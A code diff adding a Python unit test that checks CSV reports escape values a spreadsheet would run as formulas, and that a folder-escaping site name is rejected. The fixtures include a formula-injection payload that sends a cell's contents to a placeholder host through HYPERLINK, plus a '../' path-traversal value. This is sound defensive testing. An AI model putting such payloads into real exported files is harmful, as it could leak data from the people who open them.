@@ -305,6 +305,22 @@ class Reports(unittest.TestCase):
         self.assertEqual(rows[1][:2], ["198.18.2.1", ""])
         self.assertEqual(rows[1][8], "Not started")
 
+    def test_fields_a_spreadsheet_would_run(self):
+        # A host name from a name service and a package's file name reach the report as they are.
+        row = dict(site="s", address="198.18.1.10", hostname='=HYPERLINK("http://x/?"&A1,"click")',
+                   series="VGA", package="@sum.bin", package_bytes=1, result="Back after 1 s", outcome="back",
+                   exit_status=0, back_after=1)
+        cases = [("=", "'="), ("@", "'@"), ("+1", "'+1"), ("-1", "'-1"), ("\tx", "'\tx"), ("\rx", "'\rx"),
+                 ("a=b", "a=b"), ("", "")]
+        for text, want in cases:
+            with self.subTest(text=text):
+                self.assertEqual(tables.spreadsheet_safe(text), want)
+        text = report.site_reports({"a": {"update_cameras_row": row}}, ["a"], self.groups)["s"]
+        fields = list(csv.reader(io.StringIO(text, newline="")))[1]
+        self.assertEqual(fields[1], '\'=HYPERLINK("http://x/?"&A1,"click")')
+        self.assertEqual(fields[3], "'@sum.bin")
+        self.assertEqual(fields[8:10], ["Back after 1 s", "back"])
+
     def test_a_site_name_that_leaves_the_folder(self):
         hostvars = {"a1": {"ansible_host": "198.18.1.9", "site": "../escaped"}}
         with self.assertRaisesRegex(report.AnsibleFilterError, "starts with a dot .host a1."):
